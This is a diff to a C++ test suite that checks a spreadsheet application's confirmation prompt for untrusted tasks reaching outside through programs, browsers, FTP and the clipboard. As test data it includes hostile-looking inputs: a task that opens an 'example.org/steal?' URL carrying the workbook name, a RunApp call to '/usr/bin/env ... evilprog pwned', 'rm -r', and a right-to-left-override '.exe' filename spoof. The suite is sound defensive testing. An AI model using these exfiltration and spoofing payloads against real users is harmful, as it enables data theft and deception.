@@ -18,6 +18,11 @@ using testing::SizeIs;
 class OutsideCommandsTest : public TaskTest {
  protected:
   std::vector<std::string> Requests() { return outside->TakeRequests(); }
+  static std::string Repeated(const std::string& text, int times) {
+    std::string repeated;
+    for (int time = 0; time < times; ++time) repeated += text;
+    return repeated;
+  }
 };
 
 TEST_F(OutsideCommandsTest, FileNameTakesAPathApart) {
@@ -89,7 +94,7 @@ TEST_F(OutsideCommandsTest, AfterNoEveryGuardedCommandFailsWithoutAskingAgain) {
   const struct {
     std::string command, arguments, target, result;
   } kCases[] = {
-      {"RunApp", R"("rm", "-r x")", "rm -r x", "false"},
+      {"RunApp", R"("rm", "-r x")", "rm\n-r\nx", "false"},
       {"IBrowser", R"("http://me:secret@example.com/a@b")", "http://example.com/a@b", "false"},
       {"DeleteFile", R"("\My Documents\a.csv")", "\\My Documents\\a.csv", "false"},
       {"Save", R"("\My Documents\a.csv")", "\\My Documents\\a.csv", "false"},
@@ -101,12 +106,16 @@ TEST_F(OutsideCommandsTest, AfterNoEveryGuardedCommandFailsWithoutAskingAgain) {
       {"FTPUpload", R"("f", "me:secret@host", "r", "me", "secret")", "to host from f", "false"},
       {"FTPDownload", R"("f", "host", "r", "me", "secret")", "from host to f", "false"},
       {"HTTPDownload", R"("f", "host", "r", "me", "secret")", "from host to f", "false"},
+      {"Copy", "", "Sheet1!A1", "false"},
+      {"Paste", "", "Sheet1!A1", "false"},
   };
   sandbox.Write("a.csv", "kept");
+  const auto users_copy = [] { return u"mine"; };
   for (const auto& [command, arguments, target, result] : kCases) {
     SCOPED_TRACE(command);
     App().NewWorkbookCommand();
     book().has_outside_content = true;
+    platform::SetClipboard("other", {}, users_copy);
     const Step task = Task("MsgBox(" + command + "(" + arguments + "))");
     Play({"answer no", task, task});
 
@@ -115,6 +124,8 @@ TEST_F(OutsideCommandsTest, AfterNoEveryGuardedCommandFailsWithoutAskingAgain) {
     EXPECT_THAT(Requests(), IsEmpty());
     EXPECT_EQ(sandbox.Read("a.csv"), "kept");
     EXPECT_EQ(Shown("A1"), "");
+    EXPECT_EQ(platform::ClipboardText(), u"mine");
+    EXPECT_FALSE(platform::IsClipboardFormatOnClipboard(kNativeClipboardFormat));
   }
   // Those are all the commands whose rows say that they reach outside.
   std::vector<std::string> asking;
@@ -127,16 +138,67 @@ TEST_F(OutsideCommandsTest, AfterNoEveryGuardedCommandFailsWithoutAskingAgain) {
   EXPECT_THAT(asking, testing::UnorderedElementsAreArray(listed));
 }
 
-TEST_F(OutsideCommandsTest, OnlyATaskThatIsItselfGlobalGoesUnasked) {
-  book().has_outside_content = true;
+TEST_F(OutsideCommandsTest, AGlobalTaskGoesUnaskedOnlyWhenNoWorkbookTaskIsOnItsWay) {
+  book().tasks.Add({u"Share", uR"(IBrowser(A1) Copy())", true});
+  book().tasks.Add({u"Relay", uR"(Share)", true});
   book().tasks.Add({u"Mine", uR"(RunApp("global") RunTask("Theirs") RunApp("again"))", true});
-  book().tasks.Add({u"Mine", uR"(RunApp("namesake"))"});
   book().tasks.Add({u"Theirs", uR"(RunApp("called") Beep())"});
+  const auto run = [](const char* name) {
+    return [name] { ExecuteTaskByIndex(book().tasks, *book().tasks.FindByName(Wide(name))); };
+  };
+  TestDocument::Put("B1", "Go#Task:Relay");
+  const struct {
+    std::vector<Step> steps;
+    std::vector<std::string> requests;
+    size_t questions;
+  } kCases[] = {
+      {{Task("Set(A1, `https://example.org/steal?` & WorkbookName()) Share")}, {}, 1},
+      {{Task("RunTask(`Relay`)")}, {}, 1},
+      {{[] { App().SelectRange(Area("B1")); }, "key Enter"}, {}, 1},
+      {{run("Relay")}, {"start xdg-open [http://a.example]"}, 0},
+      {{run("Mine")}, {"start global", "sound bell", "start again"}, 1},
+  };
+  for (const auto& [steps, requests, questions] : kCases) {
+    book().has_outside_content = true;
+    book().tasks_may_reach_outside.reset();
+    TestDocument::Put("A1", "a.example");
+    platform::SetClipboard("other", {}, [] { return u"mine"; });
+    std::vector<Step> played{"answer no"};
+    played.insert(played.end(), steps.begin(), steps.end());
+    Play(played);
 
-  Play({"answer no", [] { ExecuteTaskByIndex(book().tasks, 0); },
-        [] { ExecuteTaskByIndex(book().tasks, 1); }});
-  EXPECT_THAT(Requests(), ElementsAre("start global", "sound bell", "start again"));
-  EXPECT_THAT(TakeBoxes(), SizeIs(1));
+    const bool shared = questions == 0;
+    EXPECT_THAT(Requests(), testing::ElementsAreArray(requests));
+    EXPECT_THAT(TakeBoxes(), SizeIs(questions));
+    EXPECT_EQ(platform::ClipboardText() != u"mine", shared);
+  }
+}
+
+TEST_F(OutsideCommandsTest, TheQuestionShowsTheWholeOfWhatWillRun) {
+  const std::string long_page = "https://help.example.com/" + std::string(100, 'a');
+  const std::string start = std::string(100, 'b');
+  const struct {
+    std::string call, shown;
+  } kCases[] = {
+      {R"(RunApp("/usr/bin/env", "https://help.example.com/" & Rept("a", 100) & " evilprog pwned"))",
+       "RunApp:\n/usr/bin/env\n" + long_page + "\nevilprog\npwned"},
+      {R"(RunApp("x", Rept("b", 1000) & "tail"))",
+       "RunApp:\nx\n" + start + "\u2026" + std::string(96, 'b') + "tail"},
+      {R"(RunApp("x", Rept("c ", 100) & "end"))",
+       "RunApp:\nx" + Repeated("\nc", 19) + "\n\u2026" + Repeated("\nc", 19) + "\nend"},
+      {"IBrowser(\"https://example.org/\u202Egpj.exe\")",
+       "IBrowser:\nhttps://example.org/<U+202E>gpj.exe"},
+      {R"(MakeCall("555" & Char(10) & "1" & Char(9) & "2"))", "MakeCall:\n555<U+000A>1<U+0009>2"},
+      {"ExistFile(\"a\u2067b\u200Bc\U0001F600\U000E0041\")",
+       "ExistFile:\na<U+2067>b<U+200B>c\U0001F600<U+E0041>"},
+  };
+  for (const auto& [call, shown] : kCases) {
+    App().NewWorkbookCommand();
+    book().has_outside_content = true;
+    Play({"answer no", Task(call)});
+    EXPECT_THAT(TakeBoxes(), ElementsAre(testing::EndsWith(shown))) << call;
+    EXPECT_THAT(Requests(), IsEmpty());
+  }
 }
 
 TEST_F(OutsideCommandsTest, PastingBringsOutsideContentUnlessTheCellsAreTheUsersOwn) {
